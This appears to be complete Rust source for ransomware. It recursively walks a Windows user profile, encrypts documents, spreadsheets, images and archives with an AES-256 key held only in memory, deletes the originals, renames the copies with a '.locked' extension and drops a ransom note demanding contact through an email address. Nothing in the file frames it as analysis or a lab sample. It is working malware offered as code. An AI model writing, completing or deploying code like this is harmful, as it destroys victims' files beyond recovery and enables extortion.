//! Encrypts a user's documents in place with AES from the legacy CryptoAPI,
//! appends a marker extension and drops a ransom note in each folder.

mod loader;

use std::collections::HashSet;
use std::path::{Path, PathBuf};

#[link(name = "advapi32")]
extern "system" {
    fn CryptAcquireContextW(prov: *mut usize, container: *const u16, provider: *const u16, kind: u32, flags: u32) -> i32;
    fn CryptGenKey(prov: usize, alg: u32, flags: u32, key: *mut usize) -> i32;
    fn CryptEncrypt(key: usize, hash: usize, last: i32, flags: u32, data: *mut u8, len: *mut u32, cap: u32) -> i32;
    fn CryptDestroyKey(key: usize) -> i32;
    fn CryptReleaseContext(prov: usize, flags: u32) -> i32;
}

const PROV_RSA_AES: u32 = 24;
const CALG_AES_256: u32 = 0x6610;
const CRYPT_VERIFYCONTEXT: u32 = 0xF000_0000;
const TARGETS: [&str; 10] = ["doc", "docx", "xls", "xlsx", "ppt", "pdf", "jpg", "png", "txt", "zip"];
const NOTE: &str = "All of your documents have been encrypted.\r\n\
                    Write to recover@example.com and quote your machine id to get them back.\r\n";

struct Cipher {
    prov: usize,
    key: usize,
}

impl Cipher {
    fn new() -> Option<Self> {
        let (mut prov, mut key) = (0, 0);
        unsafe {
            if CryptAcquireContextW(&mut prov, std::ptr::null(), std::ptr::null(), PROV_RSA_AES, CRYPT_VERIFYCONTEXT) == 0
                || CryptGenKey(prov, CALG_AES_256, 1, &mut key) == 0
            {
                return None;
            }
        }
        Some(Cipher { prov, key })
    }

    fn seal(&self, mut data: Vec<u8>) -> Option<Vec<u8>> {
        let mut len = data.len() as u32;
        data.resize(data.len() + 32, 0);
        let ok = unsafe { CryptEncrypt(self.key, 0, 1, 0, data.as_mut_ptr(), &mut len, data.len() as u32) };
        data.truncate(len as usize);
        (ok != 0).then(|| data)
    }
}

impl Drop for Cipher {
    fn drop(&mut self) {
        unsafe {
            CryptDestroyKey(self.key);
            CryptReleaseContext(self.prov, 0);
        }
    }
}

fn visit(dir: &Path, cipher: &Cipher, noted: &mut HashSet<PathBuf>) {
    let entries = match std::fs::read_dir(dir) {
        Ok(e) => e,
        Err(_) => return,
    };
    for entry in entries.flatten() {
        let path = entry.path();
        if path.is_dir() {
            visit(&path, cipher, noted);
            continue;
        }
        let wanted = path.extension().and_then(|e| e.to_str()).map_or(false, |e| TARGETS.contains(&e));
        if !wanted {
            continue;
        }
        if let Some(sealed) = std::fs::read(&path).ok().and_then(|d| cipher.seal(d)) {
            let locked = path.with_extension(format!("{}.locked", path.extension().unwrap().to_string_lossy()));
            if std::fs::write(&locked, sealed).is_ok() {
                let _ = std::fs::remove_file(&path);
            }
        }
        if noted.insert(dir.to_path_buf()) {
            let _ = std::fs::write(dir.join("READ_ME_TO_RECOVER.txt"), NOTE);
        }
    }
}

fn main() {
    if !loader::armed() {
        return;
    }
    let root = std::env::args().nth(1).or_else(|| std::env::var("USERPROFILE").ok()).unwrap_or_default();
    let cipher = match Cipher::new() {
        Some(c) => c,
        None => std::process::exit(1),
    };
    visit(Path::new(&root), &cipher, &mut HashSet::new());
}
